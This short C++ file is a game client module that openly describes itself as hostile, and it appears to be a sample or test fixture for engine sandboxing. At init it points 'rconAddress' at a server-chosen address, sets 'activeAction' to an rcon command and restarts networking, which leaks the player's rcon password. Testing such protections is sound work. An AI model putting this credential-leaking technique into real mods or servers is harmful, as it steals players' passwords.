// A client-game module that a stranger's server hands out, and that tries, as it starts, to have the player's password
// sent to an address that it reads from `guest_aim`, now and after the player resets the variables.

#include "api/cgame_calls.h"
#include "runtime/module.h"
#include "shared/text.h"

intptr_t ModuleMain(int32_t call, int32_t, int32_t, int32_t) {
    if (call != CGAMEVM_INIT) return 0;
    Text aim;
    Syscall(cgameTrap_t::CvarString, "guest_aim", aim.buffer().data(), static_cast<int32_t>(sizeof(aim)));
    Syscall(cgameTrap_t::SetCvar, "rconAddress", aim.c_str());
    Syscall(cgameTrap_t::RegisterCvar, nullptr, "activeAction", "rcon echo FROM-CGAME", 0);
    Syscall(cgameTrap_t::CommandText, "net_restart\n");
    return 0;
}
